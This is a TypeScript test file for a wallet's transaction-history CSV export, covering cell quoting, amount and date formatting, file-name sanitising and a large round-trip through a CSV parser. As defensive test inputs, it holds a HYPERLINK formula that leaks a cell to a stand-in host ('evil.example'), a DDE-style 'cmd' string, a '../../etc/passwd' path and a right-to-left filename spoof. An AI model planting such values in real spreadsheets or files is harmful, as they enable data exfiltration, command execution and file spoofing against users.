/*
 * Checks the history export from the bottom up: single cells, whole rows, the file name and the
 * button label, and last a generated history of 10,000 entries. The small cases compare exact
 * text, quotes and line ends included. The large one sends the finished text through csv-parse, so
 * the quoting is judged by a separate reader and not by the code that wrote it. `detail()`
 * supplies the transaction details in both parts, and dates are fixed UTC values, so results do
 * not depend on the machine's clock or time zone.
 */
import { parse } from "csv-parse/sync";
import { describe, expect, it } from "vitest";
import { furuMetadata } from "../../../fixtures/token_metadata";
import type { HistoryRecord, TxDetailMap } from "../../models/records";
import { activityEntries, type DetailOf } from "./activity_logic";
import {
  csvCell,
  csvTimeText,
  exportButtonLabel,
  HISTORY_CSV_COLUMNS,
  historyCsv,
  historyCsvCells,
  historyCsvFileName,
  satsAsBchText,
} from "./history_csv";

/**
 * A received transaction with every field filled; `overrides` are spread last, so a case can also
 * set a field to null. There is no `tokens` key by default, which is why the last cell of most
 * expected rows is empty.
 */
const detail = (overrides: Partial<TxDetailMap> = {}): TxDetailMap => ({
  direction: "received",
  amountSats: 150_000,
  time: 1_700_000_000,
  fee: 0.0000022,
  size: 220,
  confirmations: 3,
  ...overrides,
});

/** 2024-05-01 09:30 UTC. */
const MAY_FIRST_MS = Date.UTC(2024, 4, 1, 9, 30);

describe("cells", () => {
  it.each([
    ["plain", '"plain"'],
    ["", '""'],
    ['say "hi"', '"say ""hi"""'],
    ["a,b", '"a,b"'],
    ["two\r\nlines", '"two\r\nlines"'],
    // Formula starts are made inert inside the quotes.
    ['=HYPERLINK("http://x")', '"\'=HYPERLINK(""http://x"")"'],
    ["+1", '"\'+1"'],
    ["-0.5", '"\'-0.5"'],
    ["@SUM(A1)", '"\'@SUM(A1)"'],
    ["\tcmd", '"\'\tcmd"'],
    ["\rcmd", '"\'\rcmd"'],
    // Only the first character counts.
    ["1+1", '"1+1"'],
    ["a=b", '"a=b"'],
  ])("%j → %s", (value, expected) => {
    expect(csvCell(value)).toBe(expected);
  });

  // The whole-number check has to come before BigInt(), which throws on 0.5 and NaN. For -5 the
  // digits are worked out on the magnitude 5, padded to "00000005", and the sign is put back in
  // front.
  it.each([
    [0, "0.00000000"],
    [1, "0.00000001"],
    [150_000, "0.00150000"],
    [100_000_000, "1.00000000"],
    // Beyond what a float keeps exact after dividing: 21 million BCH less one satoshi.
    [2_099_999_999_999_999, "20999999.99999999"],
    [-5, "-0.00000005"],
    [0.5, ""],
    [Number.NaN, ""],
  ])("%d sats → %j BCH", (sats, expected) => {
    expect(satsAsBchText(sats)).toBe(expected);
  });

  // Zero is a real time, the start of 1970, and must not be taken for a missing one; only null
  // means unknown. 1e20 seconds lies outside the range a Date can hold, which gives an invalid
  // Date and so an empty cell.
  it.each([
    [1_700_000_000, "2023-11-14 22:13:20"],
    [0, "1970-01-01 00:00:00"],
    [null, ""],
    [1e20, ""],
  ])("time %j → %j", (seconds, expected) => {
    expect(csvTimeText(seconds)).toBe(expected);
  });
});

describe("rows", () => {
  // Heights 0 and -1 both read "Pending", as any height below 1 does. That cell comes from the
  // entry itself, so it is filled even when the detail is null and the direction, amount and fee
  // cells are empty.
  it.each<[string, HistoryRecord, TxDetailMap | null, string[]]>([
    [
      "a confirmed receipt",
      { txid: "aa", height: 800_000 },
      detail(),
      ["2023-11-14 22:13:20", "aa", "received", "150000", "0.00150000", "0.00000220", "800000", ""],
    ],
    [
      "a payment, amount positive beside its direction",
      { txid: "bb", height: 800_001 },
      detail({ direction: "sent", amountSats: 5_000 }),
      ["2023-11-14 22:13:20", "bb", "sent", "5000", "0.00005000", "0.00000220", "800001", ""],
    ],
    [
      "a pending payment without time or fee",
      { txid: "cc", height: 0 },
      detail({ direction: "sent", amountSats: 1, time: null, fee: null }),
      ["", "cc", "sent", "1", "0.00000001", "", "Pending", ""],
    ],
    [
      "an entry whose detail is unknown",
      { txid: "dd", height: -1 },
      null,
      ["", "dd", "", "", "", "", "Pending", ""],
    ],
  ])("%s", (_name, entry, txDetail, expected) => {
    expect(historyCsvCells(entry, txDetail)).toEqual(expected);
  });

  // One move can yield two parts: -250n with two decimals reads -2.50 under the symbol, and its
  // single NFT follows under the token's name. The category without metadata keeps its full id and
  // raw units. Its amount, the largest signed 64-bit value, is beyond what a number holds exactly,
  // so it has to stay a bigint up to the text.
  it("writes the token changes in each token's units where a registry names it, else in base units by category", () => {
    const furu = "aa".repeat(32);
    const unnamed = "bb".repeat(32);
    const metadataOf = (category: string) => (category === furu ? furuMetadata(category) : null);
    const moved = detail({
      tokens: [
        { category: furu, ft: -250n, nfts: 1 },
        { category: unnamed, ft: 9_223_372_036_854_775_807n, nfts: 0 },
      ],
    });
    expect(historyCsvCells({ txid: "ee", height: 1 }, moved, metadataOf).at(-1)).toBe(
      `FURU (aaaaaaaa…aaaaaa) -2.50; Sandbox Furu (aaaaaaaa…aaaaaa) NFT +1; ${unnamed} +9223372036854775807`,
    );
  });

  // The empty string at the end of the expected array gives the last line its own CRLF when
  // joined. "bb" comes first although it is pending and has no detail: historyCsv does not sort.
  it("writes the header, then one CRLF-ended line per entry in the order given", () => {
    const details = new Map([["aa", detail()]]);
    const text = historyCsv(
      [
        { txid: "bb", height: 0 },
        { txid: "aa", height: 800_000 },
      ],
      (txid) => details.get(txid) ?? null,
    );
    expect(text).toBe(
      [
        '"Date (UTC)","Txid","Direction","Amount (sats)","Amount (BCH)","Fee (BCH)","Block height","Tokens"',
        '"","bb","","","","","Pending",""',
        '"2023-11-14 22:13:20","aa","received","150000","0.00150000","0.00000220","800000",""',
        "",
      ].join("\r\n"),
    );
  });
});

describe("file name", () => {
  // Forbidden characters turn into spaces first, then the name is split into words and words made
  // only of dots are dropped: "../../etc/passwd" becomes "..", "..", "etc", "passwd" and ends as
  // "etc-passwd". Dots inside a word stay, as in "v1.2". When no word is left, "wallet" stands in.
  it.each([
    ["Main Wallet", "orrowin-Main-Wallet-2024-05-01.csv"],
    ["Agent ✨ Büro", "orrowin-Agent-✨-Büro-2024-05-01.csv"],
    ["../../etc/passwd", "orrowin-etc-passwd-2024-05-01.csv"],
    ['a"b<c>d|e?f*g:h\\i', "orrowin-a-b-c-d-e-f-g-h-i-2024-05-01.csv"],
    ["line\nbreak\u0000nul\u2028sep", "orrowin-line-break-nul-sep-2024-05-01.csv"],
    // A right-to-left override would show "…vsc.exe" backwards as "…exe.csv".
    ["bill\u202Eexe.csv", "orrowin-bill-exe.csv-2024-05-01.csv"],
    ["   ", "orrowin-wallet-2024-05-01.csv"],
    ["///", "orrowin-wallet-2024-05-01.csv"],
    [". .. ...", "orrowin-wallet-2024-05-01.csv"],
    ["v1.2 .hidden", "orrowin-v1.2-.hidden-2024-05-01.csv"],
    ["=cmd|' /C calc'!A0", "orrowin-=cmd-'-C-calc'!A0-2024-05-01.csv"],
    [`${"x".repeat(100)}`, `orrowin-${"x".repeat(40)}-2024-05-01.csv`],
    // Cut by characters, never through the middle of one.
    [`${"😀".repeat(50)}`, `orrowin-${"😀".repeat(40)}-2024-05-01.csv`],
  ])("%j → %s", (name, expected) => {
    expect(historyCsvFileName(name, MAY_FIRST_MS)).toBe(expected);
  });

  // One minute before midnight UTC it is already 1 January in zones east of UTC, so reading the
  // local date would give another name there.
  it("takes the UTC day", () => {
    expect(historyCsvFileName("W", Date.UTC(2024, 11, 31, 23, 59))).toBe("orrowin-W-2024-12-31.csv");
  });
});

// A total of 0 has its own label, so the button does not show "0/0" before there is anything to
// count.
it.each([
  [null, "Export CSV"],
  [{ loaded: 0, total: 0 }, "Preparing CSV…"],
  [{ loaded: 3, total: 40 }, "Loading details 3/40"],
])("button label for %j", (progress, expected) => {
  expect(exportButtonLabel(progress)).toBe(expected);
});

describe("a 10,000-entry history, read back by a CSV parser", () => {
  // Puts a formula start, quotes, commas and a line break into one value, so a slip in any of the
  // escaping rules would split the row or change the text.
  const hostileTxid = '=HYPERLINK("http://evil.example/?"&A1,"click"),"x"\r\n';
  // Ids are the index in hex, so each is unique and can be traced back to its k. Entry 4,321
  // leaves remainder 1 when divided by 3 and by 10, so it is received and has a detail, and
  // therefore stays in the incoming list checked below.
  const history: HistoryRecord[] = Array.from({ length: 10_000 }, (_, k) => ({
    txid: k === 4_321 ? hostileTxid : k.toString(16).padStart(64, "0"),
    height: k % 97 === 0 ? 0 : 700_000 + k,
  }));
  const details = new Map<string, TxDetailMap>();
  history.forEach((entry, k) => {
    // Every 10th detail never arrived.
    if (k % 10 === 9) return;
    details.set(
      entry.txid,
      detail({
        direction: k % 3 === 0 ? "sent" : "received",
        amountSats: k * 1_001,
        time: entry.height < 1 ? null : 1_600_000_000 + k * 600,
        fee: k % 2 === 0 ? null : 0.00000226,
      }),
    );
  });
  const detailOf: DetailOf = (txid) => details.get(txid) ?? null;

  it("has the columns and the listed rows, in the listed order, and the formula cell inert", () => {
    const listed = activityEntries(history, "incoming", "largest", detailOf);
    // Only the building of the text is timed; filtering and sorting come before, parsing after.
    const started = performance.now();
    const text = historyCsv(listed, detailOf);
    const buildMs = performance.now() - started;
    // With relax_column_count off, the parser throws on a row whose cell count differs from the
    // others.
    const rows: string[][] = parse(text, { relax_column_count: false });

    expect(rows[0]).toEqual([...HISTORY_CSV_COLUMNS]);
    expect(rows).toHaveLength(listed.length + 1);
    // The leading "'" is taken off before comparing, since the formula-like id carries one in the
    // file but not in the history.
    expect(rows.slice(1).map((row) => row[1]!.replace(/^'/u, ""))).toEqual(listed.map((e) => e.txid));
    expect(rows.filter((row) => row.length !== HISTORY_CSV_COLUMNS.length)).toEqual([]);

    const hostile = rows.find((row) => row[1]!.includes("HYPERLINK"));
    expect(hostile?.[1]).toBe(`'${hostileTxid}`);
    // This gives 3,703, chosen so that every cell has a value: remainder 1 by 3 makes it received,
    // it is odd and so has a fee, it does not end in 9 and so has a detail, and it is no multiple
    // of 97 and so has a block and a time.
    const k = 1_234 * 3 + 1;
    const receiptTxid = history[k]!.txid;
    const receipt = rows.find((row) => row[1] === receiptTxid);
    expect(receipt).toEqual([
      csvTimeText(1_600_000_000 + k * 600),
      receiptTxid,
      "received",
      `${k * 1_001}`,
      satsAsBchText(k * 1_001),
      "0.00000226",
      `${700_000 + k}`,
      "",
    ]);
    // Under "incoming" the entries without detail are listed too, with empty detail cells.
    expect(rows.filter((row) => row[2] === "").length).toBe(1_000);
    expect(rows.some((row) => row[2] === "sent")).toBe(false);
    // No cell of the file starts a formula.
    expect(rows.flat().filter((cell) => /^[=+\-@\t\r]/u.test(cell))).toEqual([]);
    // Well under a frame budget per thousand rows: the page does not stall while the file is made.
    expect(buildMs).toBeLessThan(500);
  });
});
